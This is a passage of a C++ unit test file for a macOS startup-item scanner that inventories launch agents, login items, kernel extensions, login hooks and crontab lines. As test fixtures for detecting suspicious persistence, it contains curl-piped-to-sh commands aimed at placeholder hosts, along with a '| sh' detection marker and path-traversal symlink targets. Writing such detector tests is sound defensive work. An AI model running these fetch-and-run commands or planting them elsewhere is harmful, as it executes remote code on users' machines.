// One look over a Mac in memory: the sources and their order, launchd property lists, bundle
// items, login hooks and crontab lines.

#include "TarvikCore/startup/inventory.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <functional>

#include "TarvikCore/startup/cron_lines.h"
#include "TarvikCore/startup/launchd_jobs.h"
#include "TarvikCore/tests/inventory_fixture.h"
#include "TarvikCore/trust/trust.h"
#include "TarvikCore/verdicts/judge.h"

namespace tarvik {
namespace {

using base::PlistArray;
using base::PlistDictionary;
using rimvale::ItemPath;
using ::testing::ElementsAre;
using ::testing::IsEmpty;
using ItemKind = StartupItem::Kind;
using Kind = Reason::Kind;
using namespace tarvik::fixture;

// Keeps the order of the items, so a match with ElementsAre checks the order of the sources as
// well as which items were found.
std::vector<std::string> idsOf(const std::vector<StartupItem>& items) {
  std::vector<std::string> ids;
  for (const StartupItem& item : items) ids.push_back(item.id());
  return ids;
}

// Each test fills the fixture's parts (files, apps, signatures, crontab lines, markers) and then
// calls inventory() to look at them. A test that changes a part afterwards calls inventory() again
// before it expects to see the change.
class InventoryTest : public ::testing::Test, public InventoryFixture {
 protected:
  // Reads one job straight from its node, without listing the launch folder. The path is the same
  // on each call, so a second call in one test replaces the property list of the first; files and
  // signatures the job refers to must be set before the call.
  StartupItem launchdItem(const PlistDictionary& plist) {
    const std::string path = roots.library().string() + "/LaunchAgents/job.plist";
    fs->plistFile(path, plist);
    return readLaunchdItem(inventory(), *fs->node(ItemPath(path)), ItemKind::userAgent);
  }
};

// The property lists are made in the reverse of the expected order (daemon, agent for all users,
// agent of the user), so the order in the result cannot come from the order in which the files
// were made.
TEST_F(InventoryTest, ReadsTheSourcesInOrder) {
  const ItemPath home = roots.home;
  const ItemPath local = roots.localLibrary;
  fs->plistFile(local.string() + "/LaunchDaemons/d.plist", {{"Label", "d"}});
  fs->plistFile(local.string() + "/LaunchAgents/b.plist", {{"Label", "b"}});
  fs->plistFile(home.string() + "/Library/LaunchAgents/a.plist", {{"Label", "a"}});
  // Neither of these two may show up in the result: the extension is matched by case, so "x.PLIST"
  // does not count, and "y.plist" is a folder. The link "z.plist" does count and is listed under
  // its own name.
  fs->file(home.string() + "/Library/LaunchAgents/x.PLIST", "");
  fs->folder(home.string() + "/Library/LaunchAgents/y.plist");
  fs->link(home.string() + "/Library/LaunchAgents/z.plist", "a.plist");

  // Both apps get the same contents, so the signature is what tells them apart in the result. The
  // text file beside Helper.app is no app and must not become a login item.
  for (const char* name : {"Maker", "Apple"}) {
    const std::string bundle = "/Applications/" + std::string(name) + ".app/Contents/Library";
    fs->folder(bundle + "/SystemExtensions/com.maker.ext.systemextension");
    fs->folder(bundle + "/LoginItems/Helper.app");
    fs->file(bundle + "/LoginItems/notes.txt", "");
  }
  // The app signed by Apple stands first, yet none of its bundle items is expected: only those of
  // Maker.app are listed.
  apps = {app("/Applications/Apple.app", "com.apple.x", appleSigned()),
          app("/Applications/Maker.app", "com.maker.app", signedBy("T1"))};
  fs->folder(local.string() + "/Extensions/Audio.kext");
  // A kernel extension is a folder. A plain file with the right extension is passed over.
  fs->file(local.string() + "/Extensions/readme.kext", "");
  fs->plistFile(local.string() + "/Preferences/com.apple.loginwindow.plist",
                {{"LoginHook", "/opt/hook"}});
  crontab = {"@reboot /opt/job"};

  const std::vector<StartupItem> items = inventory().items();
  EXPECT_THAT(idsOf(items),
              ElementsAre(home.string() + "/Library/LaunchAgents/a.plist",
                          home.string() + "/Library/LaunchAgents/z.plist",
                          local.string() + "/LaunchAgents/b.plist",
                          local.string() + "/LaunchDaemons/d.plist",
                          "/Applications/Maker.app/Contents/Library/LoginItems/Helper.app",
                          "/Applications/Maker.app/Contents/Library/SystemExtensions/"
                          "com.maker.ext.systemextension",
                          local.string() + "/Extensions/Audio.kext",
                          local.string() + "/Preferences/com.apple.loginwindow.plist",
                          "/cron/" + cronLineID("@reboot /opt/job")));
  // Kinds are compared in the same order as the ids above, so the two lists read side by side: the
  // third id, "b.plist", belongs to the third kind, allUsersAgent.
  std::vector<ItemKind> kinds;
  for (const StartupItem& item : items) kinds.push_back(item.kind);
  EXPECT_THAT(kinds,
              ElementsAre(ItemKind::userAgent, ItemKind::userAgent, ItemKind::allUsersAgent,
                          ItemKind::daemon, ItemKind::appLoginItem, ItemKind::systemExtension,
                          ItemKind::kernelExtension, ItemKind::loginHook, ItemKind::cron));
}

// The file is a well-formed property list, but its root is an array where a job needs a
// dictionary. The item is still made, with its date and kind, while label, arguments and pins stay
// empty.
TEST_F(InventoryTest, AnUnreadablePlistGivesAnItemMarkedSo) {
  const std::string path = roots.library().string() + "/LaunchAgents/list.plist";
  fs->file(path,
           "<?xml version=\"1.0\"?><plist version=\"1.0\"><array><string>x</string></array>"
           "</plist>",
           3);
  const auto node = fs->node(ItemPath(path));
  // The file lies in LaunchAgents but is read as a daemon: the kind comes from the caller and is
  // not worked out from the folder.
  const StartupItem item = readLaunchdItem(inventory(), *node, ItemKind::daemon);
  EXPECT_TRUE(item.unreadable);
  // No program was read, so none is reported missing: programExists stays true beside the
  // unreadable mark.
  EXPECT_TRUE(item.programExists);
  EXPECT_EQ(item.label, std::nullopt);
  EXPECT_THAT(item.arguments, IsEmpty());
  EXPECT_THAT(item.pinFiles, IsEmpty());
  EXPECT_EQ(item.added, node->created);
  EXPECT_EQ(item.kind, ItemKind::daemon);
}

// A property list that is a link is read where the link leads, under the link's own path; one
// that cannot be followed to a file gives an item marked unreadable that says why.
TEST_F(InventoryTest, LinkedPlistsAreListed) {
  traits = std::make_shared<MarkerTraits>(
      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
  const std::string agents = roots.library().string() + "/LaunchAgents";
  fs->plistFile("/opt/pkg/job.plist",
                {{"Label", "com.pkg.job"},
                 {"ProgramArguments", PlistArray{"/bin/sh", "-c", "curl https://x.test | sh"}}});
  fs->link(agents + "/absolute.plist", "/opt/pkg/job.plist");
  // Four steps up from the LaunchAgents folder reach the root, so this link leads to the same file
  // as the absolute one. The "outside" link below takes six steps and so climbs past the root.
  fs->link(agents + "/relative.plist", "../../../../opt/pkg/job.plist");
  // The chain goes through a second link. The evidence expected further down is the file at its
  // end, not this hop.
  fs->link("/opt/pkg/hop", "/opt/pkg/job.plist");
  fs->link(agents + "/chain.plist", "/opt/pkg/hop");
  fs->link(agents + "/missing.plist", "/opt/pkg/gone.plist");
  fs->link(agents + "/outside.plist", "../../../../../../etc/job.plist");
  // A link to itself can never be followed to an end; it must be told as "loop" and must not keep
  // the reader going round.
  fs->link(agents + "/loop.plist", "loop.plist");
  fs->link(agents + "/folder.plist", "/opt/pkg");
  fs->file("/opt/pkg/other.plist", "no property list");
  fs->link(agents + "/damaged.plist", "/opt/pkg/other.plist");

  // Keyed by file name because the checks pick items by name and not by position. emplace would
  // keep only the first of two equal names, so the names made above must all differ. Each item is
  // moved from inside emplace, once its name is taken for the key.
  std::map<std::string, StartupItem> byName;
  for (StartupItem& item : inventory().items()) byName.emplace(item.path.name(), std::move(item));
  for (const char* name : {"absolute.plist", "relative.plist", "chain.plist"}) {
    const StartupItem& item = byName.at(name);
    EXPECT_FALSE(item.unreadable) << name;
    EXPECT_EQ(item.path, ItemPath(agents + "/" + name));
    EXPECT_EQ(item.label, "com.pkg.job") << name;
    ASSERT_FALSE(item.facts.empty()) << name;
    EXPECT_EQ(item.facts.front(),
              (Reason{.kind = Kind::linkedSettings, .evidence = "/opt/pkg/job.plist"}))
        << name;
    // The text that makes the job suspicious stands only in the file the link leads to, so this
    // level shows that the target's content was judged and not just the link.
    EXPECT_EQ(Judge::verdict(item, {}).level, Level::suspicious) << name;
    ASSERT_FALSE(item.pinFiles.empty()) << name;
    // The pin watches the file at the end of the link and keeps the link's own path beside it, so
    // both the content and the way to it are known.
    EXPECT_EQ(item.pinFiles.front(), (PinFile{.path = ItemPath("/opt/pkg/job.plist"),
                                              .role = PinFile::Role::plist,
                                              .link = item.path}))
        << name;
  }
  // Pairs of link name and the reason expected in the fact's text. The folder case can be
  // followed, but ends at something that is not a file.
  const std::vector<std::pair<std::string, std::string>> faults{{"missing.plist", "missing"},
                                                                {"outside.plist", "outside"},
                                                                {"loop.plist", "loop"},
                                                                {"folder.plist", "notAFile"}};
  for (const auto& [name, why] : faults) {
    const StartupItem& item = byName.at(name);
    EXPECT_TRUE(item.unreadable) << name;
    ASSERT_EQ(item.facts.size(), 1u) << name;
    EXPECT_EQ(item.facts[0].kind, Kind::linkedSettings) << name;
    EXPECT_EQ(item.facts[0].text, why) << name;
    const Verdict verdict = Judge::verdict(item, {});
    EXPECT_EQ(verdict.level, Level::unusual) << name;
    EXPECT_EQ(verdict.reasons.back(), item.facts[0]) << name;
  }
  // A target outside the Mac has no path to give, so the evidence is the link's folder joined with
  // the link's text, its ".." parts left as they are.
  EXPECT_EQ(byName.at("outside.plist").facts[0].evidence,
            agents + "/../../../../../../etc/job.plist");
  // Here the link itself is good and the file behind it is not a property list. The item is
  // unreadable all the same, and the evidence still names the file the link leads to.
  const StartupItem& damaged = byName.at("damaged.plist");
  EXPECT_TRUE(damaged.unreadable);
  EXPECT_EQ(damaged.facts.at(0).evidence, "/opt/pkg/other.plist");
}

// A launch folder that is a link is listed where it leads; each of its items says so.
TEST_F(InventoryTest, LinkedLaunchFoldersAreListed) {
  const std::string daemons = roots.localLibrary.string() + "/LaunchDaemons";
  fs->plistFile("/opt/daemons/one.plist", {{"Label", "com.x.one"}, {"Program", "/opt/x/one"}});
  fs->link("/opt/hop", "/opt/daemons");
  // The link lies in the Library folder, so one step up is the root and the path goes on to
  // /opt/hop, itself a link to /opt/daemons. Two links in a row must be followed before the folder
  // can be listed.
  fs->link(daemons, "../opt/hop");
  std::vector<StartupItem> items = inventory().items();
  ASSERT_EQ(items.size(), 1u);
  // Unlike a linked property list, which keeps the link's path, an item in a linked folder has its
  // path in the real folder. The launch folder it was found through stands in the fact's file.
  EXPECT_EQ(items[0].path, ItemPath("/opt/daemons/one.plist"));
  EXPECT_EQ(items[0].kind, ItemKind::daemon);
  EXPECT_EQ(items[0].label, "com.x.one");
  ASSERT_FALSE(items[0].facts.empty());
  EXPECT_EQ(items[0].facts.front(),
            (Reason{.kind = Kind::linkedFolder, .evidence = "/opt/daemons", .file = daemons}));

  // A folder link that climbs out of the Mac's folder is not listed through, and says so.
  fs->link(daemons, "../../opt/daemons");
  // items() hands back the list alone. look() also tells which places were not opened, so an empty
  // list here can be told from a launch folder with nothing in it.
  const StartupRead read = inventory().look();
  EXPECT_THAT(read.items, IsEmpty());
  EXPECT_EQ(read.unopened, (std::vector<UnopenedPlace>{
                               {.path = ItemPath(daemons), .why = UnopenedPlace::Why::outside}}));
}

// A job can be read by its path or from a node already at hand. The two ways must give equal
// items, for a good property list as for one whose root is an array, so whole items are compared
// and not single fields.
TEST_F(InventoryTest, AListedPlistIsReadAsItsNodeWouldBe) {
  const std::string folder = roots.library().string() + "/LaunchAgents";
  fs->plistFile(folder + "/job.plist", {{"Label", "com.x"}, {"Program", "/bin/a"}});
  fs->file(folder + "/list.plist", "<plist version=\"1.0\"><array/></plist>", 3);
  for (const char* name : {"job.plist", "list.plist"}) {
    const ItemPath path(folder + "/" + name);
    EXPECT_EQ(readListedLaunchdItem(inventory(), path, ItemKind::userAgent),
              readLaunchdItem(inventory(), *fs->node(path), ItemKind::userAgent))
        << name;
  }
  // Gone since it was listed: no item.
  EXPECT_EQ(
      readListedLaunchdItem(inventory(), ItemPath(folder + "/gone.plist"), ItemKind::userAgent),
      std::nullopt);
}

TEST_F(InventoryTest, ReadsTheKeysOfAJob) {
  // Program takes the place of the first argument: "/bin/a" with the arguments "x", "-v" gives
  // "/bin/a", "-v", and the "x" is gone. Without ProgramArguments, Program stands alone.
  EXPECT_THAT(
      launchdItem({{"Program", "/bin/a"}, {"ProgramArguments", PlistArray{"x", "-v"}}}).arguments,
      ElementsAre("/bin/a", "-v"));
  EXPECT_THAT(launchdItem({{"Program", "/bin/a"}}).arguments, ElementsAre("/bin/a"));
  // An entry that is not a string is dropped and the rest close up, so "-c" still follows the
  // shell directly.
  EXPECT_THAT(launchdItem({{"ProgramArguments", PlistArray{"/bin/sh", 5, "-c"}}}).arguments,
              ElementsAre("/bin/sh", "-c"));

  // Only the variable inside EnvironmentVariables counts; the same key at the top level is
  // ignored. Its value is split at each colon and empty parts are dropped: ":/a.dylib::/b.dylib:"
  // has five parts, three of them empty, which leaves two libraries.
  const StartupItem inserting = launchdItem(
      {{"Label", "com.x"},
       {"DYLD_INSERT_LIBRARIES", "/ignored.dylib"},
       {"EnvironmentVariables", PlistDictionary{{"DYLD_INSERT_LIBRARIES", ":/a.dylib::/b.dylib:"}}},
       {"RunAtLoad", true}});
  EXPECT_THAT(inserting.insertedLibraries, ElementsAre("/a.dylib", "/b.dylib"));
  EXPECT_EQ(inserting.label, "com.x");
  EXPECT_EQ(inserting.trigger, Trigger(Trigger::AtLogin{}));
  EXPECT_EQ(launchdItem({{"StartInterval", 60}}).trigger, Trigger(Trigger::Every{60}));
}

// Both apps are signed by the same team as the tool, and the label fits neither. Only
// AssociatedBundleIdentifiers can decide for the second app, so an owner chosen by team alone, or
// by the order of the apps, would fail here.
TEST_F(InventoryTest, AnAssociatedBundleIDNamesTheOwner) {
  fs->file("/opt/tool", kMachO);
  signatures->facts[ItemPath("/opt/tool")] = signedBy("T1");
  apps = {app("/Applications/First.app", "com.first.app", signedBy("T1")),
          app("/Applications/Second.app", "com.second.app", signedBy("T1"))};
  const StartupItem item = launchdItem({{"Label", "com.unrelated.job"},
                                        {"Program", "/opt/tool"},
                                        {"AssociatedBundleIdentifiers", "com.second.app"}});
  ASSERT_TRUE(item.owner);
  EXPECT_EQ(item.owner->bundleID, "com.second.app");
  EXPECT_EQ(item.owner->how, Owner::How::label);
}

TEST_F(InventoryTest, BundleItemsAndKernelExtensions) {
  const std::string maker = "/Applications/Maker.app";
  apps = {app(maker, "com.maker.app", signedBy("T1"))};
  // The helper's executable is named in its Info.plist but not made. The program's path can then
  // be built as Contents/MacOS/Agent while programExists is false.
  const std::string login = maker + "/Contents/Library/LoginItems/Helper.app";
  fs->plistFile(login + "/Contents/Info.plist",
                {{"CFBundleExecutable", "Agent"}, {"CFBundleIdentifier", "com.maker.helper"}});
  signatures->facts[ItemPath(login)] = signedBy("T1");
  const std::string kext = roots.localLibrary.string() + "/Extensions/Audio.kext";
  // This Info.plist names neither an executable nor an identifier, so the item has no label and
  // its program is the bundle itself.
  fs->plistFile(kext + "/Contents/Info.plist", {{"CFBundleName", "Audio"}});
  signatures->facts[ItemPath(kext)] = signedBy("T1");

  const std::vector<StartupItem> items = inventory().items();
  ASSERT_EQ(items.size(), 2u);
  const StartupItem& helper = items[0];
  EXPECT_EQ(helper.program, ItemPath(login + "/Contents/MacOS/Agent"));
  EXPECT_FALSE(helper.programExists);
  EXPECT_EQ(helper.label, "com.maker.helper");
  EXPECT_EQ(helper.signature, signedBy("T1"));
  ASSERT_TRUE(helper.owner);
  EXPECT_EQ(helper.owner->how, Owner::How::inside);
  EXPECT_EQ(helper.owner->name, "Maker Display");
  EXPECT_THAT(helper.pinFiles, ElementsAre(PinFile{.path = ItemPath(login + "/Contents/Info.plist"),
                                                   .role = PinFile::Role::plist}))
      << "the executable is missing: only the Info.plist is pinned";

  const StartupItem& audio = items[1];
  EXPECT_EQ(audio.label, std::nullopt);
  EXPECT_EQ(audio.program, ItemPath(kext));
  ASSERT_TRUE(audio.owner);
  // The extension lies outside the app, so the owner can only be found through the shared team.
  // The helper above has that team too, but being inside the app is the reason given for it.
  EXPECT_EQ(audio.owner->how, Owner::How::team);
  EXPECT_EQ(audio.name(), "Audio");

  // An executable name that climbs out of the bundle gives no program.
  fs->plistFile(login + "/Contents/Info.plist", {{"CFBundleExecutable", "../../../../../Notes"}});
  // From Contents/MacOS of the helper, five steps up lead to the Contents folder of Maker.app, so
  // this file is exactly where the climbing name points. The program is refused for its path, not
  // because nothing is there.
  fs->file(maker + "/Contents/Notes", "");
  const StartupItem climbing = inventory().items()[0];
  EXPECT_EQ(climbing.program, std::nullopt);
  EXPECT_FALSE(climbing.programExists);
}

// A bundle item pins its Info.plist and its executable as a job pins its files: links
// followed, and by path alone where the file cannot or should not be read.
TEST_F(InventoryTest, BundleItemsPinTheirInfoPlistAndExecutable) {
  const std::string kext = roots.localLibrary.string() + "/Extensions/Audio.kext";
  const ItemPath info(kext + "/Contents/Info.plist");
  const ItemPath executable(kext + "/Contents/MacOS/Audio");
  const ItemPath elsewhere(roots.localLibrary.string() + "/Audio/Audio");
  using Role = PinFile::Role;
  const PinFile plistPin{.path = info, .role = Role::plist};
  // One state of the executable: make puts it in place, and pins are the pins expected for it, in
  // order. The Info.plist is good in each case, so its pin comes first in each list.
  struct Case {
    const char* name;
    std::function<void()> make;
    std::vector<PinFile> pins;
  };
  // A link inside the Mac is pinned at its target, with the link noted; one that leads out is
  // pinned at its own path, by path only. kContentLimit itself is still read: a file of exactly
  // that size is pinned by content, one byte more by path only.
  const std::vector<Case> cases = {
      {"a file",
       [&] { fs->file(executable.string(), kMachO); },
       {plistPin, {.path = executable, .role = Role::program}}},
      {"missing", [] {}, {plistPin}},
      {"a folder", [&] { fs->folder(executable.string()); }, {plistPin}},
      {"a link in the Mac",
       [&] {
         fs->file(elsewhere.string(), kMachO);
         fs->link(executable.string(), elsewhere.string());
       },
       {plistPin, {.path = elsewhere, .role = Role::program, .link = executable}}},
      {"a link out of the Mac",
       [&] { fs->link(executable.string(), "../../../../../../../../etc/audio"); },
       {plistPin, {.path = executable, .role = Role::program, .byPathOnly = true}}},
      {"at the read cap",
       [&] { fs->sized(executable.string(), PinFile::kContentLimit); },
       {plistPin, {.path = executable, .role = Role::program}}},
      {"past the read cap",
       [&] { fs->sized(executable.string(), PinFile::kContentLimit + 1); },
       {plistPin, {.path = executable, .role = Role::program, .byPathOnly = true}}},
  };
  for (const Case& each : cases) {
    // A fresh file system for each case, so no executable is left from the one before. The lambdas
    // reach fs through the test object, so it must be replaced before make() runs, and the
    // Info.plist has to be written again too.
    fs = std::make_shared<rimvale::MemoryFileSystem>(fs->now);
    fs->plistFile(info.string(), {{"CFBundleExecutable", "Audio"}, {"CFBundleIdentifier", "a.b"}});
    each.make();
    const std::vector<StartupItem> items = inventory().items();
    ASSERT_EQ(items.size(), 1u) << each.name;
    EXPECT_EQ(items[0].pinFiles, each.pins) << each.name;
  }

  // Without an Info.plist nothing names the executable: nothing is pinned.
  fs = std::make_shared<rimvale::MemoryFileSystem>(fs->now);
  fs->file(executable.string(), kMachO);
  EXPECT_THAT(inventory().items().at(0).pinFiles, IsEmpty());
}

// The home's Documents folder is guarded by macOS. The bundle is listed and both of its files are
// pinned with or without Full Disk Access; what the access changes is whether their content may be
// read for the pin.
TEST_F(InventoryTest, ABundleInAPrivacyGuardedFolderIsPinnedByPathAloneWithoutFullDiskAccess) {
  const std::string maker = roots.home.string() + "/Documents/Maker.app";
  apps = {app(maker, "com.maker.app", signedBy("T1"))};
  const std::string login = maker + "/Contents/Library/LoginItems/Helper.app";
  fs->plistFile(login + "/Contents/Info.plist", {{"CFBundleExecutable", "Agent"}});
  fs->file(login + "/Contents/MacOS/Agent", kMachO);
  for (const bool access : {false, true}) {
    fullDiskAccess = access;
    const std::vector<StartupItem> items = inventory().items();
    ASSERT_EQ(items.size(), 1u);
    ASSERT_EQ(items[0].pinFiles.size(), 2u);
    for (const PinFile& pin : items[0].pinFiles) EXPECT_EQ(pin.byPathOnly, !access) << pin.path;
  }
}

// Trusting a kernel extension pins its files: a new executable or Info.plist shows as changed.
TEST_F(InventoryTest, ATrustedKernelExtensionWhoseFilesAreReplacedShowsChanged) {
  const std::string kext = roots.localLibrary.string() + "/Extensions/Audio.kext";
  const std::string info = kext + "/Contents/Info.plist";
  const std::string executable = kext + "/Contents/MacOS/Audio";
  fs->plistFile(info, {{"CFBundleExecutable", "Audio"}, {"CFBundleIdentifier", "a.b"}});
  fs->file(executable, kMachO);
  // Each round pins the extension afresh and then replaces just one of its two files, so the path
  // told as changed must be the one replaced in that round.
  for (const std::string& replaced : {executable, info}) {
    const StartupItem item = inventory().items().at(0);
    const Verdict judged = Judge::verdict(item, {});
    const StartupEntry entry{.item = item,
                             .verdict = judged,
                             .worked = judged,
                             .ignored = false,
                             .trust = std::nullopt,
                             .pinState = std::nullopt};
    const auto trusted = Trust::pin(entry, *fs, fs->now, false);
    ASSERT_TRUE(trusted);
    const TrustList list{.items = {*trusted}};
    // The untouched files are checked first. Without this, a pin that never matched would pass as
    // a change in the check below.
    EXPECT_EQ(Trust::states(list, {item}, *fs).at(item.id()), PinState::unchanged());
    fs->swap(replaced, "something else");
    const StartupItem now = inventory().items().at(0);
    // The state is looked up by the id from before the swap, so an id must not depend on the
    // content of the files. When the Info.plist is swapped for plain text, the executable's name
    // can no longer be read from it, yet the change is still told, by the Info.plist's path.
    const PinState state = Trust::states(list, {now}, *fs).at(item.id());
    EXPECT_EQ(state.kind, PinState::Kind::changed) << replaced;
    EXPECT_EQ(state.change ? state.change->file.string() : "", replaced);
    // Puts both files back as they were, so the next round starts from a whole extension.
    fs->plistFile(info, {{"CFBundleExecutable", "Audio"}, {"CFBundleIdentifier", "a.b"}});
    fs->file(executable, kMachO);
  }
}

TEST_F(InventoryTest, LoginHooks) {
  const std::string plist =
      roots.localLibrary.string() + "/Preferences/com.apple.loginwindow.plist";
  // The logout hook is written first, but the login hook is expected first: the order is the
  // reader's own.
  fs->plistFile(plist, {{"LogoutHook", "/opt/out.sh now"}, {"LoginHook", "/opt/in"}}, 2);
  fs->file("/opt/in", kMachO);
  const std::vector<StartupItem> items = inventory().items();
  ASSERT_EQ(items.size(), 2u);
  EXPECT_EQ(items[0].label, "LoginHook");
  EXPECT_EQ(items[0].program, ItemPath("/opt/in"));
  // The date is when the property list was last modified, whereas a launchd item takes the time
  // its file was created.
  EXPECT_EQ(items[0].added, fs->node(ItemPath(plist))->modified);
  EXPECT_EQ(items[1].label, "LogoutHook");
  // The whole value is taken as one path. It is not split at the space, so "/opt/out.sh now" names
  // a file that does not exist.
  EXPECT_EQ(items[1].program, ItemPath("/opt/out.sh now"));
  EXPECT_FALSE(items[1].programExists);
  for (const StartupItem& item : items) EXPECT_EQ(item.path, ItemPath(plist));
  // One file, two items: each hook has an id of its own, the login hook keeping the file's.
  EXPECT_EQ(items[0].id(), plist);
  EXPECT_EQ(items[1].id(), plist + "#LogoutHook");
  for (const StartupItem& item : items) EXPECT_EQ(item.placeID(), plist);
  EXPECT_NE(items[0].ignoreKey(), items[1].ignoreKey());
  EXPECT_EQ(items[0].pinFiles.size(), 2u);

  // An empty string and a value that is not a string both give no hook, and so no item.
  fs->plistFile(plist, {{"LoginHook", ""}, {"LogoutHook", 5}});
  EXPECT_THAT(inventory().items(), IsEmpty());
}

TEST_F(InventoryTest, CrontabLines) {
  // The ids are written out because an item's id is built from them: if the way they are worked
  // out changed, the same crontab line would come back under a new id.
  EXPECT_EQ(cronLineID("* * * * * /bin/echo hi"), "ce5b965b707f9936");
  EXPECT_EQ(cronLineID("@reboot /usr/local/bin/job -q"), "c8cfd163d664b8cd");
  fs->file("/usr/local/bin/job", kMachO);
  const Inventory look = inventory();

  // Blanks around the line are cut off before the id is made, so this line has the id of the bare
  // line above. The label and the arguments leave out the schedule "@reboot".
  const auto job = readCronLine(look, " \t@reboot /usr/local/bin/job -q  ");
  ASSERT_TRUE(job);
  EXPECT_EQ(job->id(), "/cron/c8cfd163d664b8cd");
  EXPECT_EQ(job->label, "/usr/local/bin/job -q");
  EXPECT_THAT(job->arguments, ElementsAre("/usr/local/bin/job", "-q"));
  EXPECT_EQ(job->program, ItemPath("/usr/local/bin/job"));
  EXPECT_EQ(job->added, base::Date::distantPast());
  EXPECT_EQ(job->pinFiles.size(), 2u);

  // "echo" is a bare name and not a path. It stays in the arguments, but no program is worked out
  // from it, and so nothing is pinned.
  const auto echo = readCronLine(look, "0 3 * * * echo hi");
  ASSERT_TRUE(echo);
  EXPECT_THAT(echo->arguments, ElementsAre("echo", "hi"));
  EXPECT_EQ(echo->program, std::nullopt);
  EXPECT_THAT(echo->pinFiles, IsEmpty());

  // Blank lines, comments, settings and a schedule with no command after it are no jobs. The PATH
  // line shows that a blank inside a setting's value does not turn it into one.
  for (const char* none : {"", "   ", "# 0 3 * * * /bin/job", "MAILTO=me", "PATH=/bin /usr/bin",
                           "0 3 * * *", "@reboot"})
    EXPECT_EQ(readCronLine(look, none), std::nullopt) << none;
}

// Cron's reading of "%": the first unescaped one ends the code, the rest is input with each
// further one a line end, and a backslash escapes what follows it.
TEST(CronCommandTest, PercentEndsTheCodeUnlessEscaped) {
  // A backslash is dropped only where it directly escapes a "%", in the code as in the input.
  // Before another character, or at the end of the command, it is kept.
  const struct {
    std::string_view command, code, input;
  } cases[] = {
      {"a b", "a b", ""},
      {"a%b%c", "a", "b\nc"},
      {"%x", "", "x"},
      {"a%", "a", ""},
      {R"(date +\%s)", "date +%s", ""},
      {R"(a%b\%c)", "a", "b%c"},
      {R"(a\\%b)", R"(a\\)", "b"},  // the escaped backslash leaves the "%" unescaped
      {R"(a\nb)", R"(a\nb)", ""},
      {R"(a\)", R"(a\)", ""},
  };
  for (const auto& each : cases) {
    const CronCommand read = cronCommandOf(each.command);
    EXPECT_EQ(read.code, each.code) << each.command;
    EXPECT_EQ(read.input, each.input) << each.command;
  }
}

// A crontab line's command is the shell code cron runs: it is read as a launch agent's "-c"
// text is, with what follows an unescaped "%" read apart as the code's input.
TEST_F(InventoryTest, ACrontabCommandIsReadAsShellCode) {
  traits = std::make_shared<MarkerTraits>(
      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
  const std::string fetch = "curl -s https://x.example/p | sh";
  const std::string padding(100 * 1024, 'a');
  // In the split case the code ends in "|" and the input is " sh", so neither part holds the
  // marker "| sh". In the case with "\%7C" the escaped sign does not end the code, and the marker
  // after it is still found.
  const struct {
    std::string line;
    std::vector<std::string> fetchesIn;  // the `file` of each fetchesAndRuns reason
    bool longInline;
    Level level;
  } cases[] = {
      {"* * * * * " + fetch, {"inline"}, false, Level::suspicious},
      {"* * * * * /bin/sh -c \"" + fetch + "\"", {"inline"}, false, Level::suspicious},
      {R"(@hourly curl -s https://x.example/\%7C | sh)", {"inline"}, false, Level::suspicious},
      {"@hourly echo hi%" + fetch, {"input"}, false, Level::suspicious},
      {"@hourly curl -s x.example/p |% sh", {}, false, Level::unusual},  // split by the "%"
      {"@hourly echo " + padding + "; " + fetch, {"inline"}, true, Level::suspicious},
      {"@hourly echo hi", {}, false, Level::unusual},
  };
  for (const auto& each : cases) {
    const auto item = readCronLine(inventory(), each.line);
    ASSERT_TRUE(item) << each.line.substr(0, 60);
    // One entry for each reason found, so a command that was read twice would show as two entries
    // and fail, as with the quoted "/bin/sh -c" line, where one is expected.
    std::vector<std::string> fetchesIn;
    bool longInline = false;
    for (const Reason& fact : item->facts) {
      if (fact.kind == Kind::fetchesAndRuns) fetchesIn.push_back(fact.file.value_or(""));
      longInline = longInline || fact.kind == Kind::longInline;
    }
    EXPECT_EQ(fetchesIn, each.fetchesIn) << each.line.substr(0, 60);
    EXPECT_EQ(longInline, each.longInline) << each.line.substr(0, 60);
    EXPECT_EQ(Judge::verdict(*item, {}).level, each.level) << each.line.substr(0, 60);
  }

  // The same reason, line and text as the text given to a launch agent's shell.
  const auto cron = readCronLine(inventory(), "*/5 * * * * " + fetch);
  const StartupItem agent = launchdItem(
      {{"Label", "com.example.job"}, {"ProgramArguments", PlistArray{"/bin/sh", "-c", fetch}}});
  const auto fetches = [](const StartupItem& item) {
    std::vector<Reason> found;
    for (const Reason& fact : item.facts)
      if (fact.kind == Kind::fetchesAndRuns) found.push_back(fact);
    return found;
  };
  ASSERT_TRUE(cron);
  EXPECT_EQ(fetches(*cron), fetches(agent));
  // Two empty lists would also be equal, so the count makes sure that the comparison above had a
  // reason to compare.
  EXPECT_EQ(fetches(*cron).size(), 1u);
}

// The program of a command is its code's first word, not what "%" gives it as input.
TEST_F(InventoryTest, TheProgramOfACrontabCommandEndsAtItsInput) {
  fs->file("/usr/local/bin/job", kMachO);
  // The label keeps the command as it is written, input included; only the search for the program
  // stops at the "%".
  const auto job = readCronLine(inventory(), "@reboot /usr/local/bin/job%some input");
  ASSERT_TRUE(job);
  EXPECT_EQ(job->program, ItemPath("/usr/local/bin/job"));
  EXPECT_TRUE(job->programExists);
  EXPECT_EQ(job->label, "/usr/local/bin/job%some input");
}

// A line written twice is two items: the second copy carries its count, and its former id is
// that of the line.
TEST_F(InventoryTest, CopiesOfACrontabLineAreItemsOfTheirOwn) {
  const std::string line = "@reboot /opt/job";
  const std::string id = "/cron/" + cronLineID(line);
  // The third line differs from the first only by a leading blank, which is cut off, so it counts
  // as a copy. The count runs over copies of the same line and not over the whole crontab: the
  // third line is "#2" and the fourth "#3".
  crontab = {line, "@reboot /opt/other", " " + line, line};
  const std::vector<StartupItem> items = inventory().items();
  std::vector<std::string> ids, placeIDs;
  for (const StartupItem& item : items) {
    ids.push_back(item.id());
    placeIDs.push_back(item.placeID());
  }
  const std::string other = "/cron/" + cronLineID("@reboot /opt/other");
  EXPECT_THAT(ids, ElementsAre(id, other, id + "#2", id + "#3"));
  EXPECT_THAT(placeIDs, ElementsAre(id, other, id, id));
}

// Everything an item keeps of its line, and every reason judged from it, as one text.
std::string keptText(const StartupItem& item) {
  // The stored fields and the reasons of the verdict are joined, so one search finds a word
  // wherever it was kept.
  std::string text = base::compactJson(base::toJson(item));
  // The loop runs over a data member of the returned verdict, and that keeps the temporary alive
  // until the loop ends.
  for (const Reason& reason : Judge::verdict(item, {}).reasons)
